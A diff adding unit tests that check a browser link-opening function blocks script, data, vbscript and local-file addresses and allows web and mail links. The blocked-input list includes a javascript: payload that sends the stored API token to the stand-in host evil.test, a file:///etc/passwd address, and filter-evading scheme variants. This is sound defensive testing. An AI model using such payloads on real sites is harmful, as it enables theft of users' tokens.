@@ -16,6 +16,26 @@ describe('links in a browser', () => {
     expect(page.open).toHaveBeenCalledWith('https://site.test/terms', '_blank', 'noopener,noreferrer');
   });
 
+  test.each([
+    ['javascript:fetch("//evil.test/?t="+localStorage.getItem("userInfo.apiToken"))'],
+    ['  JavaScript:alert(1)'],
+    ['java\tscript:alert(1)'],
+    ['data:text/html,<script>alert(1)</script>'],
+    ['vbscript:msgbox(1)'],
+    ['file:///etc/passwd'],
+  ])('a script or local address is not opened: %s', async (address) => {
+    await openUrlInBrowser(address);
+    expect(page.open).not.toHaveBeenCalled();
+  });
+
+  test.each([['http://site.test/report.pdf'], ['HTTPS://site.test/Summary.PDF'], ['mailto:help@helvory.test']])(
+    'a web or mail address opens: %s',
+    async (address) => {
+      await openUrlInBrowser(address);
+      expect(page.open).toHaveBeenCalledWith(address, '_blank', 'noopener,noreferrer');
+    },
+  );
+
   test('a mail address goes to the mail handler', async () => {
     await openMailInBrowser('appeals@helvory.test');
     expect(page.location?.assign).toHaveBeenCalledWith('mailto:appeals@helvory.test');
